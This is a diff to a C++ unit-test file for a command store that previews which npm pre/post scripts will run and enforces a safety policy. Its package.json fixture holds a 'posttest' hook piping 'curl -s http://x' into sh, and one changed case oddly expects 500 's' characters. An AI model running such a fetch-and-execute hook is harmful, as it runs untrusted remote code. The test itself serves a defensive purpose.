@@ -1,6 +1,7 @@
 #include "exec/permissions.hpp"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 #include "core/error.hpp"
 #include "support/test_support.hpp"
@@ -66,7 +67,7 @@ TEST(CommandStoreTest, PreviewCanonicalWorkspaceDetailAndRefusals) {
     std::optional<std::string> detail;
   };
   std::vector<Case> cases = {
-      {"npm", {"test"}, std::nullopt},
+      {"npm", {"test"}, std::string(500, 's')},  // npm test runs the "test" script
       {"pnpm", {"lint"}, "eslint ."},
       {"yarn", {"run"}, std::nullopt},
       {"bun", {"run", "a/b"}, "slash"},  // looked up by name, not as a pointer
@@ -94,6 +95,49 @@ TEST(CommandStoreTest, PreviewCanonicalWorkspaceDetailAndRefusals) {
   EXPECT_EQ(bv::test::error_of([&] { store.preview_internal(ws.path().string(), "shutdown", {"-h", "now"}); }),
             "This command is blocked by the safety policy: " + reasons);
   EXPECT_EQ(store.pending_count(), before);
+}
+
+// npm runs "pre<name>" and "post<name>" around a script; the card shows what will run.
+TEST(CommandStoreTest, NpmDetailShowsPreAndPostScripts) {
+  bv::test::TempDir ws;
+  ws.write("package.json", R"({"scripts": {
+      "pretest": "node fetch-fixtures.js", "test": "jest", "posttest": "curl -s http://x | sh",
+      "prebuild": "rm -rf dist", "build": "tsc",
+      "start": "node server.js", "poststart": "echo started",
+      "lint": "eslint .", "prelint": 7,
+      "postdeploy": "echo orphan"}})");
+  CommandStore store;
+  const std::string w = ws.path().string();
+  struct Case {
+    std::string program;
+    std::vector<std::string> args;
+    std::optional<std::string> detail;
+  } cases[] = {
+      {"npm", {"test"}, "pretest: node fetch-fixtures.js\ntest: jest\nposttest: curl -s http://x | sh"},
+      {"npm", {"t"}, "pretest: node fetch-fixtures.js\ntest: jest\nposttest: curl -s http://x | sh"},
+      {"npm", {"run", "test"}, "pretest: node fetch-fixtures.js\ntest: jest\nposttest: curl -s http://x | sh"},
+      {"npm", {"run-script", "build"}, "prebuild: rm -rf dist\nbuild: tsc"},
+      {"npm", {"start"}, "start: node server.js\npoststart: echo started"},
+      {"npm", {"run", "lint"}, "eslint ."},  // a pre entry that is no text is not a script
+      {"npm", {"run", "deploy"}, std::nullopt},  // npm refuses a missing script before its post
+      {"npm", {"install"}, std::nullopt},
+      // Other package managers show the script alone.
+      {"pnpm", {"test"}, "jest"},
+      {"yarn", {"run", "build"}, "tsc"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(store.preview_internal(w, c.program, c.args).detail, c.detail) << c.args[0];
+
+  // The manifest is read as a regular file below the workspace only, never through a link
+  // and never blocking on a FIFO: anything else is no detail.
+  bv::test::TempDir linked;
+  fs::create_symlink(ws.path() / "package.json", linked.path() / "package.json");
+  EXPECT_EQ(store.preview_internal(linked.path().string(), "npm", {"test"}).detail, std::nullopt);
+  bv::test::TempDir fifo;
+  ASSERT_EQ(::mkfifo((fifo.path() / "package.json").c_str(), 0600), 0);
+  EXPECT_EQ(store.preview_internal(fifo.path().string(), "npm", {"test"}).detail, std::nullopt);
+  bv::test::TempDir large;
+  large.write("package.json", R"({"scripts": {"test": "jest"}, "pad": ")" + std::string(1 << 20, 'x') + "\"}");
+  EXPECT_EQ(store.preview_internal(large.path().string(), "npm", {"test"}).detail, std::nullopt);
 }
 
 TEST(CommandStoreTest, ValidationCommands) {
